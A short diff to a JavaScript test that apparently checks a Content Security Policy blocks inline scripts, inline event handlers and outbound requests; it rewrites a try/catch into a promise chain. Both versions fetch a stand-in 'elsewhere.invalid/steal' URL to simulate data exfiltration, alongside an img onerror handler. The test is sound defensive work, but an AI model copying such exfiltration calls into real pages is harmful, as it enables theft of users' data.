@@ -29,13 +29,10 @@ it("blocks inline script, inline handlers and connections to other places", asyn
     img.setAttribute("onerror", "window.__handler = 1");
     img.src = "data:,";
     document.body.append(img);
-    let sent = false;
-    try {
-      await fetch("https://elsewhere.invalid/steal", { mode: "no-cors" });
-      sent = true;
-    } catch {
-      sent = false;
-    }
+    const sent = await fetch("https://elsewhere.invalid/steal", { mode: "no-cors" }).then(
+      () => true,
+      () => false,
+    );
     await new Promise((r) => setTimeout(r, 100));
     img.remove();
     return { inline: w.__inline ?? 0, handler: w.__handler ?? 0, sent };
